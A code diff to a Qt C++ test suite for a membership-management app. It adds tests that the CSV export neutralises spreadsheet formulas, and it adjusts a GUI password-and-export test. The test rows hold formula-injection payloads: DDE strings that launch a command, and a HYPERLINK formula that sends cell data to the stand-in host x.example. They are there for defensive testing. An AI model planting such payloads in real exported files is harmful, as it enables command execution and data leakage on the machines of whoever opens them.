@@ -356,6 +356,35 @@ private slots:
         QCOMPARE(readWithPython(path), rows);
     }
 
+    // What a spreadsheet would run is written behind an apostrophe; phone
+    // numbers, amounts and ordinary texts stay as they are.
+    void exportNeutralisesFormulas_data()
+    {
+        QTest::addColumn<QVariant>("value");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("hyperlink") << QVariant("=HYPERLINK(\"http://x.example/?\"&A1,\"Dettagli\")")
+                                   << "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Dettagli\"\")\"";
+        QTest::newRow("dde with plus") << QVariant("+cmd|' /C calc'!A0") << "\"'+cmd|' /C calc'!A0\"";
+        QTest::newRow("dde with minus") << QVariant("-2+3+cmd|' /C calc'!A0") << "\"'-2+3+cmd|' /C calc'!A0\"";
+        QTest::newRow("at") << QVariant("@SUM(1+1)*cmd|' /C calc'!A0") << "\"'@SUM(1+1)*cmd|' /C calc'!A0\"";
+        QTest::newRow("tab") << QVariant("\t=1+1") << "\"'\t=1+1\"";
+        QTest::newRow("carriage return") << QVariant("\r=1+1") << "\"'\r=1+1\"";
+        QTest::newRow("lone minus") << QVariant("-") << "\"'-\"";
+        QTest::newRow("phone number") << QVariant("+39 333 1234567") << "\"+39 333 1234567\"";
+        QTest::newRow("phone with dash") << QVariant("+39 0331-123456") << "\"+39 0331-123456\"";
+        QTest::newRow("negative amount") << QVariant("-12,50") << "\"-12,50\"";
+        QTest::newRow("negative number") << QVariant(-5) << "\"-5\"";
+        QTest::newRow("plus and a word") << QVariant("+39 CHIAMARE") << "\"'+39 CHIAMARE\"";
+        QTest::newRow("equals inside") << QVariant("VIA A=B") << "\"VIA A=B\"";
+        QTest::newRow("empty") << QVariant("") << "";
+    }
+    void exportNeutralisesFormulas()
+    {
+        QFETCH(QVariant, value);
+        QFETCH(QString, written);
+        QCOMPARE(MembersExport::csvValue(value), written);
+    }
+
     void exportRefusalsAndFailures()
     {
         addMember(1, 1, "ROSSI MARIO", {kYear});
@@ -394,8 +423,8 @@ private slots:
     // typed in the grid, found again, and exported behind the ADMIN password.
     void membersWindowThroughItsControls()
     {
-        test::execOnOtherDesk({"UPDATE password SET password = MD5('soci') WHERE app = 'SOCI'",
-                               "UPDATE password SET password = MD5('admin') WHERE app = 'ADMIN'"});
+        test::setSectionPassword(QStringLiteral("SOCI"), QStringLiteral("soci"));
+        test::setSectionPassword(QStringLiteral("ADMIN"), QStringLiteral("admin"));
         addMember(1, 1, "ROSSI MARIO", {kYear - 1});
         startDesk(false);
         QVERIFY(actionHandler("FrmAuto.acnAssociates"));
@@ -442,6 +471,10 @@ private slots:
                  QString("GIALLI CARLA|1980-03-02|%1|25.5|%1-01-10").arg(kYear));
         QCOMPARE(u.lblTotali->text(), QString("2"));
         QCOMPARE(u.edtValidita->text(), QString::number(kYear));
+        // The saved member is shown, on "Generalità" rather than the last tab used.
+        QCOMPARE(u.tabsSocio->currentWidget()->objectName(), QString("tabGeneralita"));
+        QCOMPARE(u.NOMINATIVO->text(), QString("GIALLI CARLA"));
+        QCOMPARE(u.DATA_DI_NASCITA->text(), QString("02/03/1980"));
 
         // Found again by name.
         u.edtCerca->setText("GIALLI");
@@ -453,9 +486,11 @@ private slots:
         QCOMPARE(QFileInfo(u.edtFile->text()).fileName(), QString("soci.csv"));
         QVERIFY(!u.btnSalvaCsv->isEnabled());
         u.edtPassword->setText("soci");
+        QTest::qWait(600);   // checked once the typing pauses
         QVERIFY(!u.btnSalvaCsv->isEnabled());
         u.edtPassword->setText("admin");
-        QVERIFY(u.btnSalvaCsv->isEnabled());
+        QVERIFY(!u.btnSalvaCsv->isEnabled());
+        QTRY_VERIFY(u.btnSalvaCsv->isEnabled());
         QVERIFY(!u.edtAnno->isEnabled());
         u.rbAnno->click();
         QVERIFY(u.edtAnno->isEnabled());
